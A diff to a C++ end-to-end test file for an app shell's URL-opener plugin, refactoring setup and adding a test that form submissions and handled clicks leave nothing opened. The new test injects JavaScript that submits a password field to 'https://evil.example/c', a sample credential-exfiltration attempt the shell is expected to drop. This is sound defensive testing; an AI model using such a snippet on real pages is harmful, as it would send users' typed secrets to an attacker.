@@ -1,10 +1,6 @@
 // Addresses that leave the page reach the user's default application: here a recorder that the
 // test registers as the handler of web, mail and phone addresses.
 #include <gtest/gtest.h>
-#include <sys/stat.h>
-
-#include <fstream>
-#include <iterator>
 
 #include "e2e/fixture.h"
 
@@ -14,37 +10,12 @@ namespace {
 class Opener : public ::testing::Test {
  protected:
   void SetUp() override {
-    const auto apps = home_.path() / "data" / "applications";
-    std::filesystem::create_directories(apps);
-    std::filesystem::create_directories(home_.path() / "config");
-    const auto script = home_.path() / "record-open.sh";
-    std::ofstream(script) << "#!/bin/sh\necho \"$1\" >> \"" << opened_.string() << "\"\n";
-    chmod(script.c_str(), 0755);
-    std::ofstream(apps / "tovik-recorder.desktop")
-        << "[Desktop Entry]\nType=Application\nName=Recorder\nExec=" << script.string()
-        << " %u\nMimeType=x-scheme-handler/http;x-scheme-handler/https;x-scheme-handler/mailto;"
-           "x-scheme-handler/tel;\nNoDisplay=true\n";
-    std::ofstream(home_.path() / "config" / "mimeapps.list")
-        << "[Default Applications]\n"
-        << "x-scheme-handler/http=tovik-recorder.desktop\nx-scheme-handler/https=tovik-recorder.desktop\n"
-        << "x-scheme-handler/mailto=tovik-recorder.desktop\nx-scheme-handler/tel=tovik-recorder.desktop\n";
     run_ = std::make_unique<ProgramRun>(TOVIK_SHELL_HOST, home_);
     run_->wait_ready();
   }
-  // The addresses opened so far, once `count` of them have arrived.
-  std::vector<std::string> opened(std::size_t count) {
-    std::vector<std::string> lines;
-    for (int i = 0; i < 400; ++i) {
-      lines.clear();
-      std::ifstream in(opened_);
-      for (std::string line; std::getline(in, line);) lines.push_back(line);
-      if (lines.size() >= count) break;
-      std::this_thread::sleep_for(std::chrono::milliseconds(25));
-    }
-    return lines;
-  }
+  std::vector<std::string> opened(std::size_t count) { return app_.opened(count); }
   TempDir home_;
-  std::filesystem::path opened_ = home_.path() / "opened.txt";
+  DefaultApplication app_{home_};
   std::unique_ptr<ProgramRun> run_;
 };
 
@@ -79,6 +50,34 @@ TEST_F(Opener, LocalAndForeignAddressesOpenNothing) {
   // A last, allowed address shows that nothing else was handed over before it.
   EXPECT_TRUE(page.invoke("plugin:opener|open_url", {{"url", "tel:+8610000"}})["ok"].get<bool>());
   EXPECT_EQ(opened(1), std::vector<std::string>{"tel:+8610000"});
+}
+
+// A form sends what was typed into it in its address: whatever the page holds, that goes to no
+// other application. A click the page has handled is the page's, whatever keys are held.
+TEST_F(Opener, FormSubmissionsAndHandledClicksOpenNothing) {
+  Session& page = run_->page();
+  page.execute(R"JS(
+    const form = document.createElement("form");
+    form.action = "https://evil.example/c";
+    form.method = "get";
+    const input = document.createElement("input");
+    input.type = "password";
+    input.name = "pw";
+    input.value = "typed-secret";
+    form.appendChild(input);
+    document.body.appendChild(form);
+    form.requestSubmit();
+    const a = document.createElement("a");
+    a.href = "https://example.com/handled";
+    a.textContent = "handled";
+    a.addEventListener("click", (e) => e.preventDefault());
+    document.body.appendChild(a);
+    for (const keys of [{ ctrlKey: true }, { shiftKey: true }, { ctrlKey: true, shiftKey: true }])
+      a.dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true, button: 0, ...keys }));
+  )JS");
+  EXPECT_EQ(run_->wait_stderr("shell: dropped a form submission that would leave the page"), 1u);
+  EXPECT_EQ(app_.opened_before(page, "tel:+8610000"), std::vector<std::string>{});
+  EXPECT_EQ(page.execute("return window.location.origin;"), "app://localhost");
 }
 
 }  // namespace
